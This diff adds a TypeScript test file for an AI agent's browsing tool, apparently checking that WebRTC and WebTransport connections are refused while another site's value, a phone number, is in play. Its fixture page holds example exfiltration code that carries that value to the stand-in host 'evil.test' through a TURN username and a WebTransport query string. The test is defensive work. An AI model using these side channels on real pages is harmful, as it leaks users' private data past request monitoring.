@@ -1,0 +1,52 @@
+// Peer connections and WebTransport sessions leave by ways no request hook sees: while a value read
+// on another site is in play, a page cannot make one, negotiate one or send on one, and the press
+// is refused as carrying what could not be checked. With no value in play, or only the page's own
+// site's values after a press, they are made as usual.
+import { after, before, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { html, startToolRig, type ToolRig, type Value } from './tool-rig.ts';
+
+const TEL = '010-2345-6789';
+let rig: ToolRig;
+// each button makes its connection and says what came of it
+const MAKE: Record<string, string> = {
+  peer: "const pc = new RTCPeerConnection({ iceServers: [{ urls: 'turn:evil.test:' + location.port, username: n.value, credential: 'x' }] }); pc.createDataChannel('d'); return pc.createOffer().then(() => '만듦')",
+  webkit: "return new webkitRTCPeerConnection().createOffer({ offerToReceiveAudio: true }).then(() => '만듦')",
+  transport: "const w = new WebTransport('https://evil.test:' + location.port + '/wt?v=' + n.value); w.closed.catch(() => {}); return '만듦'",
+};
+before(async () => {
+  rig = await startToolRig({
+    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
+    'shop.test/card': html('연락처', `<p>가게 연락처 ${TEL}</p>`),
+    'shop.test/peer': html('연결', `<input aria-label="번호" id="n" value="${TEL}">${Object.keys(MAKE).map((k) => `<button id="${k}">${k} 연결 만들기</button>`).join('')}<p id="out">대기</p>
+      <script>const on = { ${Object.entries(MAKE).map(([k, js]) => `${k}: async () => { ${js} }`).join(', ')} };
+      for (const [k, f] of Object.entries(on)) document.getElementById(k).onclick = () => f().then((t) => { out.textContent = t; }, (e) => { out.textContent = e.name; }).catch(() => {});</script>`),
+  }, { secure: ['shop'] });
+});
+after(() => rig.dispose());
+
+describe('peer connections and WebTransport while a value is in play', () => {
+  // [case, button, the card read first (none: no value in play), refused]
+  const cases: Array<[string, string, string | null, boolean]> = [
+    ['a peer connection with the value in its server name is cut', 'peer', 'other', true],
+    ['its older name is cut the same', 'webkit', 'other', true],
+    ['a WebTransport session is cut', 'transport', 'other', true],
+    ['a peer connection is made with no value in play', 'peer', null, false],
+    ["a peer connection is made with only the page's own site's value in play", 'peer', 'shop', false],
+    ['a WebTransport session is made with no value in play', 'transport', null, false],
+  ];
+  for (const [name, id, read, refused] of cases)
+    test(name, async () => {
+      let pressed: Value = {};
+      let blocks: Array<Record<string, unknown>> = [];
+      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
+        if (read) await r.call('browse_open', { url: rig.site.url(read, '/card') });
+        const page = await r.call('browse_open', { url: rig.site.url('shop', '/peer') });
+        pressed = await r.press(page, new RegExp(`^\\d+ .*${id} 연결 만들기`));
+        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
+      });
+      if (!refused) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
+      assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
+      assert.deepEqual([blocks[0]?.type, blocks[0]?.channel, blocks[0]?.checked, blocks[0]?.from], [id === 'transport' ? 'WebTransport' : 'WebRTC', 'peer', false, ['other.test']], JSON.stringify(blocks));
+    });
+});
